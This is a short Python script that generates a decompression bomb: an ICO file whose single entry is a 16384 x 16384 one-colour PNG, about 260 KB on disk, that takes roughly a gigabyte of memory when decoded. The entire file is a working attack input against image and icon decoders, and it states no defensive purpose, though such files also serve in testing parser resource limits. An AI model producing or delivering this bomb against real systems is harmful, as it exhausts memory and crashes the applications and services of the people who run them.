#!/usr/bin/env python3
"""Writes an ICO whose one entry is a 16384 x 16384 one-colour PNG (about 260 KB): decoded whole, it
takes a gigabyte.    make_icon_bomb.py OUT.ico"""
import struct
import sys
import zlib

SIDE = 16384


def chunk(kind, data):
    return struct.pack('>I', len(data)) + kind + data + struct.pack('>I', zlib.crc32(kind + data) & 0xFFFFFFFF)


def main():
    row = b'\0' * (SIDE + 1)
    z = zlib.compressobj(9)
    idat = b''.join(z.compress(row) for _ in range(SIDE)) + z.flush()
    png = b'\x89PNG\r\n\x1a\n' + chunk(b'IHDR', struct.pack('>IIBBBBB', SIDE, SIDE, 8, 0, 0, 0, 0))
    png += chunk(b'IDAT', idat) + chunk(b'IEND', b'')
    ico = struct.pack('<HHH', 0, 1, 1) + struct.pack('<BBBBHHII', 0, 0, 0, 0, 1, 32, len(png), 22) + png
    with open(sys.argv[1], 'wb') as f:
        f.write(ico)


if __name__ == '__main__':
    main()
